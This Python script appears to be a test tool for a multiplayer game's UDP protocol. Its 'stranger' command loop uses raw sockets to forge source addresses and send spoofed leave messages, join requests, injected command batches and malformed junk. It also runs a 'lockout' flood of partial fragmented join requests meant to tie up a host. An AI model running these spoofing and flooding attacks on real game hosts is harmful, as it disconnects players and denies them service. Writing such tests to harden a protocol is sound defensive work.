#!/usr/bin/env python3
"""A stranger on the local network who forges the source address of its
datagrams (a raw socket, in its own network namespace): it speaks the game's
protocol as udp_peer.py builds it, but as any address it likes.

Commands on standard input, one a line; every line it prints starts with
"stranger:".

  leave FROM TO                 a NET_LEAVE datagram from FROM to TO
  join FROM TO ID               a whole NET_JOIN_REQUEST from FROM to TO for
                                the player ID (hex) at FROM
  lockout HOST FIRST N SECONDS [EVERY]
                                in the background, every EVERY seconds (0.1)
                                for SECONDS: from each of N addresses FIRST,
                                FIRST + 1, ... fragment 0 of four two-fragment
                                join requests to HOST, under the same four
                                message ids each time ("lockout done" at the end)
  stop                          ends the lockout early
  junk HOST COUNT               COUNT bad datagrams to HOST from its own address
                                (short packets, lying lengths, unknown tags)
  batch FROM TO SEQUENCE [TYPE HEX]
                                a NET_COMMAND_BATCH datagram from FROM to TO: the
                                sequence, execute-at and grant 0, and one entry of
                                the command type with the payload HEX when given
  batches FROM TO FIRST COUNT   COUNT empty batches FROM to TO, sequences FIRST,
                                FIRST + 1, ...
  quit
"""
import os
import socket
import struct
import sys
import threading
import time

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
from udp_peer import PORT, packet  # noqa: E402

LEAVE, JOIN_REQUEST, COMMAND_BATCH = 12, 5, 8
SESSION_PLAYER_BYTES = 327

raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
plain = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
next_id = [20000]
stopping = threading.Event()


def say(text):
    print("stranger: " + text, flush=True)


def forge(source, destination, data):
    """One UDP datagram from source:7242 to destination:7242 (the kernel fills the IP length and checksum)."""
    udp = struct.pack("!HHHH", PORT, PORT, 8 + len(data), 0) + data
    ip = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + len(udp), 0, 0, 64, socket.IPPROTO_UDP, 0,
                     socket.inet_aton(source), socket.inet_aton(destination))
    raw.sendto(ip + udp, (destination, 0))


def message_fragments(kind, payload, message_id=None):
    """The "data" datagrams of a message, one per fragment; a fresh message id unless one is given."""
    message = struct.pack("<BBH", kind, 0, (len(payload) + 3) // 247 + 1) + payload
    if message_id is None:
        next_id[0] = next_id[0] % 60000 + 1
        message_id = next_id[0]
    return [b"data" + packet(message[i:i + 247], message_id, i // 247) for i in range(0, len(message), 247)]


def session_player(player_id, at, name):
    """A SessionPlayer as a joining machine sends it: id, address, 9001, rules 9012, the profile's name."""
    head = struct.pack("<i4sii", player_id, socket.inet_aton(at), 9001, 9012)
    player = head + bytes(43 - len(head)) + name.encode()
    return player + bytes(SESSION_PLAYER_BYTES - len(player))


def address(first, n):
    return socket.inet_ntoa(struct.pack("!I", struct.unpack("!I", socket.inet_aton(first))[0] + n))


def lockout(host, first, count, seconds, every):
    request = bytes(SESSION_PLAYER_BYTES)
    # The same ids each round: repeats keep the partial messages fresh.
    pieces = [[message_fragments(JOIN_REQUEST, request)[0] for _ in range(4)] for _ in range(count)]
    end = time.monotonic() + seconds
    rounds = 0
    while time.monotonic() < end and not stopping.is_set():
        for n in range(count):
            for piece in pieces[n]:
                forge(address(first, n), host, piece)
            time.sleep(0.001)  # paced, so that the host's socket buffer keeps every one
        rounds += 1
        stopping.wait(every)
    say("lockout done %d rounds" % rounds)


def batch(sequence, command=None):
    """A command batch: sequence, execute-at 0, grant 0, then (type, payload) as
    one entry of type byte, u16 length (payload + 3) and payload."""
    data = struct.pack("<iii", sequence, 0, 0)
    if command:
        kind, payload = command
        data += struct.pack("<BH", kind, len(payload) + 3) + payload
    return message_fragments(COMMAND_BATCH, data)[0]


def batches(source, destination, first, count):
    for n in range(count):
        forge(source, destination, batch(first + n))
        time.sleep(0.001)  # paced, so that the receiver's socket buffer keeps every one
    say("batches sent %d" % count)


def junk(host, count):
    kinds = [b"data" + bytes(5), b"data" + packet(b"x" * 10, 7, 0)[:-1], b"xxxx\1\2", b"data" + b"\xff" * 300]
    for i in range(count):
        plain.sendto(kinds[i % len(kinds)], (host, PORT))
    say("junk sent %d" % count)


def main():
    background = None
    for line in sys.stdin:
        words = line.split()
        if not words:
            continue
        if words[0] == "quit":
            break
        if words[0] == "leave":
            forge(words[1], words[2], message_fragments(LEAVE, b"")[0])
            say("leave sent from %s to %s" % (words[1], words[2]))
        elif words[0] == "join":
            for datagram in message_fragments(JOIN_REQUEST, session_player(int(words[3], 16), words[1], "Forger")):
                forge(words[1], words[2], datagram)
            say("join sent from %s to %s" % (words[1], words[2]))
        elif words[0] == "lockout":
            every = float(words[5]) if len(words) > 5 else 0.1
            stopping.clear()
            background = threading.Thread(target=lockout,
                                          args=(words[1], words[2], int(words[3]), float(words[4]), every))
            background.start()
        elif words[0] == "stop":
            stopping.set()
        elif words[0] == "batch":
            command = (int(words[4]), bytes.fromhex(words[5])) if len(words) > 5 else None
            forge(words[1], words[2], batch(int(words[3]), command))
            say("batch %s sent from %s to %s" % (words[3], words[1], words[2]))
        elif words[0] == "batches":
            batches(words[1], words[2], int(words[3]), int(words[4]))
        elif words[0] == "junk":
            junk(words[1], int(words[2]))
        else:
            say("unknown command " + words[0])
    stopping.set()
    if background:
        background.join()


if __name__ == "__main__":
    main()
